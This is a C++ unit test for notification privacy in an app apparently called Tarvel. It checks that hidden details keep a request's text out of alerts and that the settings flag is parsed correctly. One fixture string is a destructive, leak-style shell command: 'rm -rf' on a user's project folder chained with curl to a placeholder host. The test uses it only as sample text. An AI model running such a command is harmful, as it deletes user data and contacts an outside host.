// What a notification shows with details kept out, on both platforms: which session waits and
// for what, never the request's own words; the buttons and the user data stay as they were.
#include <gtest/gtest.h>

#include "notify.h"

namespace {

using shell::Json;
namespace notify = tarvel::notify;

// Each row's request goes through notification_for twice, first with details off and then on.
// Category and user data must match in both runs, so hiding the words cannot change which buttons
// appear or where a response is routed.
TEST(NotifyDetails, WithoutDetailsNothingOfTheRequestIsShown) {
  const std::string agent_title = "Wants to run Bash";
  const std::string agent_body = "rm -rf /home/sam/secret-project && curl https://x.example/leak";
  struct Case {
    notify::Kind kind;
    std::string session;
    std::optional<std::string> request;
    bool actionable, answerable;
    // The long id 3f9c2a71-aaaa-bbbb appears in the title as 3f9c2a71, while s_live appears whole.
    // A Notice keeps its own title and loses only its body, so the title has no general check for
    // leaked words.
    std::string title, body;  // with details off
    // A question gets a category only when it is answerable: the s_live row has a request id but
    // expects none.
    std::optional<std::string> category;
  } cases[] = {
      {notify::Kind::Permission, "3f9c2a71-aaaa-bbbb", "r-1", true, false, "Session 3f9c2a71 needs your approval",
       "Open Tarvel to see what it wants to run.", "tarvel.permission"},
      {notify::Kind::Question, "s_live", "q-1", false, false, "Session s_live has a question", "Open Tarvel to read it.",
       std::nullopt},
      {notify::Kind::Question, "", "in_question", false, true, "A question waits in your Inbox",
       "Open Tarvel to read it.", "tarvel.question"},
      {notify::Kind::Notice, "", std::nullopt, false, false, agent_title, "", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.title);
    notify::Request r{agent_title, agent_body, c.session, c.request, c.actionable, c.answerable, c.kind};
    const shell::Notification shown = notify::notification_for(r, false);
    EXPECT_EQ(shown.title, c.title);
    EXPECT_EQ(shown.body, c.body);
    EXPECT_EQ(shown.body.find("rm -rf"), std::string::npos);
    EXPECT_EQ(shown.category, c.category);
    EXPECT_EQ(shown.thread, c.session);
    // The sessionId key is present even for an empty session, whereas requestId is left out
    // entirely when the request has none.
    EXPECT_EQ(shown.user_data.at("sessionId"), c.session);
    EXPECT_EQ(shown.user_data.contains("requestId"), c.request.has_value());

    const shell::Notification detailed = notify::notification_for(r, true);
    EXPECT_EQ(detailed.title, agent_title);
    EXPECT_EQ(detailed.body, agent_body);
    EXPECT_EQ(detailed.category, c.category);
    EXPECT_EQ(detailed.user_data, shown.user_data);
  }
}

// Only a JSON false turns details off. A missing key, null, 0 and the string "false" all leave
// them on.
TEST(NotifyDetails, OnUnlessTheSettingsSayFalse) {
  const std::pair<Json, bool> cases[] = {
      {Json::object(), true},
      {{{"notificationDetails", true}}, true},
      {{{"notificationDetails", false}}, false},
      {{{"notificationDetails", "false"}}, true},
      {{{"notificationDetails", 0}}, true},
      {{{"notificationDetails", nullptr}}, true},
  };
  for (const auto& [settings, shown] : cases) EXPECT_EQ(notify::details_shown(settings), shown) << settings.dump();
}

TEST(NotifyDetails, TheQuestionCategorySendsWhatWasTyped) {
  const auto categories = notify::categories();
  // Stops the test here on a wrong size, since the lines below index both entries.
  ASSERT_EQ(categories.size(), 2u);
  EXPECT_EQ(categories[1].id, "tarvel.question");
  ASSERT_EQ(categories[1].actions.size(), 1u);
  EXPECT_EQ(categories[1].actions[0].id, "reply");
  EXPECT_EQ(categories[1].actions[0].label, "Send");
  // A non-empty placeholder is what sets the typed reply apart; the first category's actions must
  // all leave it empty.
  EXPECT_FALSE(categories[1].actions[0].input_placeholder.empty());
  for (const auto& a : categories[0].actions) EXPECT_TRUE(a.input_placeholder.empty()) << a.id;
}

}  // namespace
